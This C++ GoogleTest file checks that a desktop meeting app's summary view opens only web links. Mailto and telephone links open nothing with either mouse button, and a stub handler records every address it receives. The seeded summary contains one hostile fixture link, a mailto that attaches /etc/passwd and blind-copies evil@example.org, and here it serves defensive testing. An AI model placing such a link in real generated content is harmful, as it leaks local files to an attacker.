// A summary's links in the real window, on a private X display with a stand-in URL handler that
// records each address it is given: its mail and telephone links open nothing, with either
// button; its web link opens with a click and with a middle click.
#include <gtest/gtest.h>

#include <chrono>
#include <optional>
#include <thread>

#include "app/desktop_program.h"
#include "app/desktop_seeded_meeting.h"
#include "app/url_recorder.h"
#include "core/time.h"
#include "data/repository.h"
#include "desktop_support/x_display.h"

namespace quorla::app {
namespace {

using namespace std::chrono_literals;
using testing::XDisplay;

constexpr const char* kMeetingId = "7d2e4c1a-3b5f-4e6a-9c8d-000000000002";

// Three paragraphs, each one link on one line, wide enough to underline a long run of the link
// colour.
void add_summary(data::Repository& store) {
    data::AISummary summary{.id = "7d2e4c1a-3b5f-4e6a-9c8d-0000000000c2",
                            .session_id = kMeetingId,
                            .content =
                                "[Reply to Dana about the launch date and the numbers for the review]"
                                "(mailto:dana@example.org?attach=/etc/passwd&bcc=evil@example.org)\n\n"
                                "[Call the venue about the room booking and the catering for the review]"
                                "(tel:+15550100)\n\n"
                                "[Read the agenda of the review of the numbers, the roadmap and the plan]"
                                "(https://example.org/agenda)\n",
                            .model_used = "gpt-6.1-terra",
                            .created_at = now_rfc3339()};
    ASSERT_TRUE(store.save_summary_with_items_version(summary, {}, {}));
}

// Where to click each link of the window's lower part, top first: just above its underline, a
// run of rows with many pixels of the link colour.
std::vector<int> link_rows(const testing::Image& shot, const testing::WindowInfo& window) {
    std::vector<int> ends;
    for (int y = 250; y < 770; ++y) {
        if (shot.count(0x23, 0x4f, 0x46, window.x + 250, window.y + y, 780, 1) <= 300) continue;
        if (ends.empty() || y > ends.back() + 3) ends.push_back(y);
        else ends.back() = y;
    }
    for (int& end : ends) end -= 5;
    return ends;
}

ScreenCheck three_links(const testing::WindowInfo& window) {
    return [&window](const testing::Image& shot) {
        const auto rows = link_rows(shot, window);
        return Look{rows.size() == 3, std::to_string(rows.size()) + " underlined rows"};
    };
}

TEST(DesktopSummaryLinks, OnlyTheWebLinkOpensWithEitherButton) {
    SeededMeetingRun desktop;
    ASSERT_NO_FATAL_FAILURE(
        desktop.seed({.id = kMeetingId, .title = "Launch review", .ago = 2h, .length = 35min}, add_summary));
    const std::filesystem::path record = desktop.temp() / "opened.txt";
    install_recording_handler(desktop.environment(), record);
    ASSERT_NO_FATAL_FAILURE(desktop.open_meetings());
    const XDisplay& screen = desktop.screen();
    const testing::WindowInfo& window = desktop.window();
    DesktopRun& run = desktop.run();
    testing::Image shown;
    ASSERT_TRUE(click(screen, window, kFirstMeetingRow, "three links drawn", three_links(window)))
        << run.wrapper().err();
    ASSERT_TRUE(wait_until(screen, "three links drawn", three_links(window), {}, &shown));
    const auto rows = link_rows(shown, window);
    auto press = [&](int row, unsigned button) {
        screen.click(window.x + 500, window.y + rows[static_cast<std::size_t>(row)], button);
        settle(screen, 2s);
    };
    press(0, 2);  // mail, middle button
    press(1, 2);  // telephone, middle button
    press(0, 1);
    press(1, 1);
    press(2, 2);  // web, middle button
    press(2, 1);
    ASSERT_TRUE(eventually(screen, "the web link opened twice", [&] {
        const auto opened = recorded(record);
        return Look{opened.size() >= 2, std::to_string(opened.size()) + " addresses recorded"};
    }));
    EXPECT_EQ(recorded(record), (std::vector<std::string>{"https://example.org/agenda", "https://example.org/agenda"}));
    run.quit();
}

}  // namespace
}  // namespace quorla::app
